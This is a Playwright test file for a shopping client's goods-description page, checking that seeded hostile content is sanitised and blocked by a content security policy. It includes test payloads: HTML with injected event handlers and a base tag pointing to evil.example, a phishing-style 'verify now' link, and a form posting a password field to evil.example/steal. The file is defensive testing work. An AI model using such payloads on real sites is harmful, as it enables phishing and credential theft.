import { test, expect, type Page } from '@playwright/test'
import { HOSTILE_GOODS } from '../server/seeds/goods'
import { alterRows, openReady, pageErrors, quiet, withSession } from './support'

const OUTSIDE = 'evil.example'

/** Opens the hostile goods description; every request the client's page makes is kept. */
async function openHostile(page: Page) {
  const asked: string[] = []
  page.on('request', (r) => asked.push(r.url()))
  await page.goto(`/#/selfOperatedDetails?id=${HOSTILE_GOODS}`)
  await page.getByRole('tab', { name: '图文详情' }).click()
  const describe = page.locator('.goods-details__describe')
  await expect(describe).toContainText('鲜食糯玉米，当天采摘，软糯香甜。')
  return { asked, describe }
}

test('a hostile goods description covers nothing, hides no bar, loads nothing from outside and shadows no global', async ({ page, request }) => {
  const errors = pageErrors(page)
  await withSession(page, request)
  const { asked, describe } = await openHostile(page)
  await expect(describe).toContainText('登录已过期')
  await expect(describe).toContainText('账号异常')
  await expect(describe).toContainText('背景')
  // its own pictures are there and drawn
  for (const alt of ['玉米', '信标2', '玉米地']) {
    const picture = describe.getByRole('img', { name: alt, exact: true })
    await expect(picture).toBeVisible()
    await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true)
  }
  await expect(describe.locator('form, input, button, style, link, meta, dialog, [popover]')).toHaveCount(0)
  expect(await describe.evaluate((root) => Array.from(root.querySelectorAll('*')).filter((el) => getComputedStyle(el).position !== 'static').length)).toBe(0)

  // no cover: wherever the screen is tapped outside the description's box, the description is not hit
  const box = (await describe.boundingBox())!
  const viewport = page.viewportSize()!
  const strays = await page.evaluate(([w, h, b]) => {
    const out: string[] = []
    for (let x = 5; x < w; x += w / 6) {
      for (let y = 5; y < h; y += h / 10) {
        const inside = x >= b.x && x <= b.x + b.width && y >= b.y && y <= b.y + b.height
        const hit = document.elementFromPoint(x, y)
        if (!inside && hit?.closest('.goods-details__describe')) out.push(`${Math.round(x)},${Math.round(y)}`)
      }
    }
    return out
  }, [viewport.width, viewport.height, box] as const)
  expect(strays).toEqual([])
  // the bar and the tabs are there and on top: a tap on the bar lands on the bar
  for (const selector of ['.van-nav-bar', '.van-tabs__wrap']) {
    const bar = page.locator(selector).first()
    await expect(bar).toBeVisible()
    const at = (await bar.boundingBox())!
    const hit = await page.evaluate(([x, y, s]) => !!document.elementFromPoint(x, y)?.closest(s), [at.x + at.width / 2, at.y + at.height / 2, selector] as const)
    expect(hit).toBe(true)
  }

  // a picture named like the shell's global does not make the client think it runs in the shell
  expect(await page.evaluate(() => typeof (window as { serviceApp?: unknown }).serviceApp)).toBe('undefined')
  // every picture the screen loads has come, and none from another host
  await page.waitForLoadState('networkidle')
  expect(asked.filter((u) => new URL(u).hostname.endsWith(OUTSIDE))).toEqual([])
  // errors include what the start page's policy refused: the description asked for nothing it had to refuse
  expect(errors).toEqual([])
})

test('a tap on a link to another site opens it outside the client, which stays where it was', async ({ page, context, request }) => {
  const errors = pageErrors(page)
  await withSession(page, request)
  // the outside page, answered here: nothing leaves the machine
  await context.route(`https://${OUTSIDE}/**`, (route) => route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }))
  const { asked, describe } = await openHostile(page)
  const before = page.url()

  const opened = context.waitForEvent('page')
  await describe.getByRole('link', { name: '立即验证' }).click()
  const outside = await opened
  await outside.waitForLoadState()
  expect(outside.url()).toBe(`https://${OUTSIDE}/login`)
  // a new browsing context with no handle on the client and no referrer
  expect(await outside.evaluate(() => [window.opener === null, document.referrer])).toEqual([true, ''])

  expect(page.url()).toBe(before)
  await expect(describe).toContainText('鲜食糯玉米')
  await expect(page.getByRole('tab', { name: '图文详情' })).toBeVisible()
  expect(asked.filter((u) => new URL(u).hostname.endsWith(OUTSIDE))).toEqual([])
  expect(errors).toEqual([])
})

test('a tap on a link to the client\'s own origin leaves it nowhere: no reply page, no offline page, no reload, no other screen', async ({ page, context, request }) => {
  const logged: string[] = []
  page.on('console', (m) => { if (m.type() === 'error') logged.push(m.text()) })
  const errors = pageErrors(page)
  await withSession(page, request)
  // each form an own address takes; handlers and a <base> are there for the cleaner to throw away
  const links = [
    ['接口', '/api/frame/menu/public/loadAllUserSource'],
    ['离线页', '/netErr.html'],
    ['重新载入', '/?x=1#/personal'],
    ['改密', '#/changePwd'],
    ['相对', 'netErr.html'],
    ['全址', `${test.info().project.use.baseURL}/#/personal`],
  ]
  const html = `<base href="https://${OUTSIDE}/"><p onclick="window.__ran = 1">${links.map(([text, href]) => `<a href="${href}" target="_top">${text}</a>`).join(' ')}</p><img src="/favicon.ico" alt="" onerror="window.__ran = 2" onload="window.__ran = 3">`
  await alterRows(page, `/goods/get/${HOSTILE_GOODS}`, (row) => { (row.extInfo as Record<string, unknown>).appDescribe = html })
  await openReady(page, '/#/')
  await page.goto(`/#/selfOperatedDetails?id=${HOSTILE_GOODS}`)
  await page.getByRole('tab', { name: '图文详情' }).click()
  const describe = page.locator('.goods-details__describe')
  await expect(describe).toContainText('全址')
  const before = await page.evaluate(() => {
    (window as { stayed?: boolean }).stayed = true
    return [location.href, history.length] as const
  })
  const opened: string[] = []
  context.on('page', (p) => opened.push(p.url()))
  for (const [text] of links) {
    await describe.getByText(text, { exact: true }).click()
    await quiet(page)
    // the same document (a reload would have lost the mark), the same entry, the bar still there
    expect(await page.evaluate(() => [(window as { stayed?: boolean }).stayed, location.href, history.length]), text).toEqual([true, ...before])
    await expect(page.getByRole('heading', { level: 1 })).toBeAttached()
  }
  expect(opened).toEqual([])
  await expect(page.getByRole('tab', { name: '图文详情' })).toBeVisible()
  expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined()
  // nothing of the description reaches the console, policy reports included
  expect(logged).toEqual([])
  expect(errors).toEqual([])
})

test('should a form reach the page anyway, the start page policy stops a post to another host', async ({ page, request }) => {
  const refused: string[] = []
  page.on('console', (m) => { if (m.type() === 'error' && /Content Security Policy/i.test(m.text())) refused.push(m.text()) })
  const errors: Error[] = []
  page.on('pageerror', (e) => errors.push(e))
  await withSession(page, request)
  const { asked } = await openHostile(page)
  const blocked = page.evaluate(() => new Promise<string>((resolve) => {
    document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective), { once: true })
    setTimeout(() => resolve('no policy stopped it'), 3000)
    const form = document.createElement('form')
    form.method = 'post'
    form.action = 'https://evil.example/steal'
    const field = document.createElement('input')
    field.name = 'acctPwd'
    field.value = 'x'
    form.append(field)
    document.body.append(form)
    form.submit()
  }))
  expect(await blocked).toBe('form-action')
  // the page stays (a blocked post leaves Playwright waiting for a navigation, so ask the page)
  await expect.poll(() => page.evaluate(() => [location.hash, document.querySelector('.goods-details__describe')?.textContent?.includes('登录已过期') ?? false]))
    .toEqual([`#/selfOperatedDetails?id=${HOSTILE_GOODS}`, true])
  await expect.poll(() => refused.length).toBe(1)
  expect(refused[0]).toContain('form-action')
  expect(asked.filter((u) => new URL(u).hostname.endsWith(OUTSIDE))).toEqual([])
  expect(errors).toEqual([])
})

test('the built start page carries the policy and runs no inline script', async ({ request }) => {
  const html = await (await request.get('/')).text()
  const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(html)?.[1] ?? ''
  for (const directive of ["script-src 'self'", "img-src 'self' data: blob:", "media-src 'self'", "connect-src 'self'", "frame-src 'self'", "form-action 'self'", "object-src 'none'"]) {
    expect(policy).toContain(directive)
  }
  // every script of the start page is a file of its own origin
  expect(html).not.toMatch(/<script(?![^>]*\bsrc=)[^>]*>/)
})
